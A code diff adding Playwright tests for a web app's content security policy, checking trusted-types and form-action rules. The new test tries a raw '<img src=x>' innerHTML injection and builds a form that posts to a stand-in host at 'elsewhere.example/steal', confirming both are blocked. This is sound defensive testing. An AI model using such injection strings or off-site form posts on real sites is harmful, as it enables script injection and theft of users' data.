@@ -46,6 +46,9 @@ test.describe('the start page\'s content security policy', () => {
     expect(policy.get('object-src')).toEqual(["'none'"]);
     expect(policy.get('connect-src')).toEqual(["'self'", 'https:']);
     expect(policy.get('frame-src')).toEqual(expect.arrayContaining(['https://www.youtube.com', 'https://www.facebook.com']));
+    expect(policy.get('form-action')).toEqual(["'self'"]);
+    expect(policy.get('require-trusted-types-for')).toEqual(["'script'"]);
+    expect(policy.get('trusted-types')).toEqual(['angular', 'angular#unsafe-bypass', 'pelora#inert-markup']);
     for (const [name, sources] of policy) {
       expect(sources, name).not.toContain("'unsafe-eval'");
       // Nothing of the build machine's configuration: the shipped config.js names a loopback server.
@@ -57,6 +60,36 @@ test.describe('the start page\'s content security policy', () => {
     test.beforeEach(async ({ page }) => {
       await returningVisitor(page);
       await recordViolations(page);
+    });
+
+    test('markup reaches the page only through the sanitiser: formatted posts and search matches show, a raw string is refused', async ({ page }) => {
+      await page.goto('/sparks/weekend-workshop');
+      await expect(page.locator('pelora-post #description.html-description h1')).toHaveText('Bring a broken thing');
+      const refused = await page.evaluate(() => {
+        try {
+          document.createElement('div').innerHTML = '<img src=x>';
+          return false;
+        } catch (error) {
+          return error instanceof TypeError;
+        }
+      });
+      expect(refused).toBe(true);
+      // Search matches go through the app's inert parser.
+      await page.goto('/communities/demo/riverside/search?query=river');
+      await expect(page.locator('pelora-search-post-item em, pelora-member-row em, pelora-event-feed-item em').first()).toBeVisible();
+      // A form in server markup cannot post elsewhere.
+      const posted = await page.evaluate(() => {
+        const form = document.createElement('form');
+        form.action = 'https://elsewhere.example/steal';
+        form.method = 'post';
+        document.body.append(form);
+        return new Promise<string>((resolve) => {
+          document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), { once: true });
+          form.submit();
+        });
+      });
+      expect(posted).toBe('form-action');
+      expect((await violations(page)).filter((entry) => !entry.startsWith('form-action'))).toEqual([]);
     });
 
     test('lets the app talk to a server over https that the build never heard of, but not to another plain-http one', async ({ page }) => {
